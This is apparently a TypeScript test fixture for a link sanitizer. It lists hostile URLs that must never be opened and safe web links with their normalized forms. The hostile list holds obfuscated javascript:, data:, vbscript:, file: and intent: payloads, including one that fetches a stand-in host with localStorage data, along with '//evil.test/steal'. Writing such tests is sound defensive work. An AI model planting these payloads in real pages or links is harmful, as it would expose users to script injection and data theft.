/** Addresses outside content may carry that must never be opened. */
export const hostileLinks: string[] = [
  'javascript:fetch("//x.test/"+localStorage.length)',
  'JaVaScRiPt:alert(1)',
  '   javascript:alert(1)',
  '\u0001javascript:alert(1)',
  'java\nscript:alert(1)',
  'java\tscript:alert(1)',
  'data:text/html,<script>alert(1)</script>',
  'DATA:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==',
  'vbscript:msgbox(1)',
  'blob:https://x.test/5f1c',
  'file:///data/data/app/shared_prefs/a.xml',
  'intent://scan/#Intent;scheme=zxing;package=x.y;end',
  '//evil.test/steal',
  '/relative/page',
  '',
];

/** Pages that must still open, and the address they open as. */
export const webLinks: [string, string][] = [
  ['https://x.example/page?a=1', 'https://x.example/page?a=1'],
  ['HTTP://x.example/Page', 'http://x.example/Page'],
  ['  https://x.example/a  ', 'https://x.example/a'],
];
